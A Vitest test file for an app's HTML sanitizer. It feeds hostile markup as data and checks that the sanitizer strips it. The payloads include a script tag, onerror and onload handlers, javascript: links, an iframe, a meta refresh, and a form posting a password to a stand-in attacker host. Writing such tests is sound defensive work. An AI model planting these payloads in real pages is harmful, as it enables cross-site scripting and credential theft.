// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeFrameHtml, sanitizeHtml } from './sanitize';

function parse(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = html;
  return host;
}

describe('sanitizeHtml', () => {
  // Each payload was seen to restyle, cover, navigate or script the app when placed in its page.
  const hostile: [string, string, (page: HTMLElement) => void][] = [
    [
      'a style element after text',
      'x<style>ion-app{visibility:hidden}</style>',
      (p) => expect(p.querySelector('style')).toBeNull(),
    ],
    [
      'a form that posts a password elsewhere',
      '<form action="https://evil.test/steal" method="post"><input type="password"><button>Sign in</button></form>',
      (p) => expect(p.querySelector('form, input, button')).toBeNull(),
    ],
    [
      'a fixed cover above everything',
      '<div style="position:fixed;inset:0;z-index:2147483647">cover</div>',
      (p) => expect(p.querySelector('[style]')).toBeNull(),
    ],
    [
      'an image with onerror',
      '<img src="https://x.test/a.png" onerror="alert(1)">',
      (p) => expect(p.querySelector('[onerror]')).toBeNull(),
    ],
    [
      'a javascript: link',
      '<a href="javascript:alert(1)">go</a>',
      (p) => expect(p.querySelector('a')?.hasAttribute('href')).toBe(false),
    ],
    [
      'a javascript: address in SVG xlink:href',
      '<svg><a xlink:href="javascript:alert(1)"><text>go</text></a></svg>',
      (p) => expect(p.innerHTML).not.toContain('javascript:'),
    ],
    [
      'an SVG with onload',
      '<svg onload="alert(1)"><circle r="2"/></svg>',
      (p) => expect(p.innerHTML).not.toContain('onload'),
    ],
    ['a frame', '<iframe src="https://evil.test"></iframe>', (p) => expect(p.querySelector('iframe')).toBeNull()],
    [
      'a refresh to another page',
      '<meta http-equiv="refresh" content="0;url=https://evil.test">',
      (p) => expect(p.querySelector('meta')).toBeNull(),
    ],
    ['a base address', '<base href="https://evil.test/">', (p) => expect(p.querySelector('base')).toBeNull()],
    ['a script', '<p>hi</p><script>alert(1)</script>', (p) => expect(p.querySelector('script')).toBeNull()],
    [
      'an app link scheme',
      '<a href="intent://x#Intent;end">open</a>',
      (p) => expect(p.querySelector('a')?.hasAttribute('href')).toBe(false),
    ],
  ];

  it.each(hostile)('removes %s', async (_name, payload, check) => {
    check(parse(await sanitizeHtml(payload)));
  });

  it('keeps ordinary rich text and web links', async () => {
    const page = parse(
      await sanitizeHtml(
        '<p><b>Welcome</b> to <a href="https://pod.test/a">the pod</a></p><img src="https://m.test/p.png" alt="p">',
      ),
    );
    expect(page.querySelector('b')?.textContent).toBe('Welcome');
    expect(page.querySelector('a')?.getAttribute('href')).toBe('https://pod.test/a');
    expect(page.querySelector('img')?.getAttribute('src')).toBe('https://m.test/p.png');
  });

  it('gives a link that opens another window no hold on this page', async () => {
    const link = parse(await sanitizeHtml('<a href="https://x.test" target="_blank" rel="opener">x</a>')).querySelector(
      'a',
    );
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });
});

describe('sanitizeFrameHtml', () => {
  it('keeps styles, including a leading style element, and drops scripts and handlers', async () => {
    const page = parse(
      await sanitizeFrameHtml(
        '<style>p{color:red}</style><p style="font-weight:bold" onclick="x()">Policy</p><script>x()</script><a href="javascript:x()">a</a>',
      ),
    );
    expect(page.querySelector('style')?.textContent).toBe('p{color:red}');
    expect(page.querySelector('p')?.getAttribute('style')).toBe('font-weight:bold');
    expect(page.querySelector('[onclick], script')).toBeNull();
    expect(page.querySelector('a')?.hasAttribute('href')).toBe(false);
  });
});
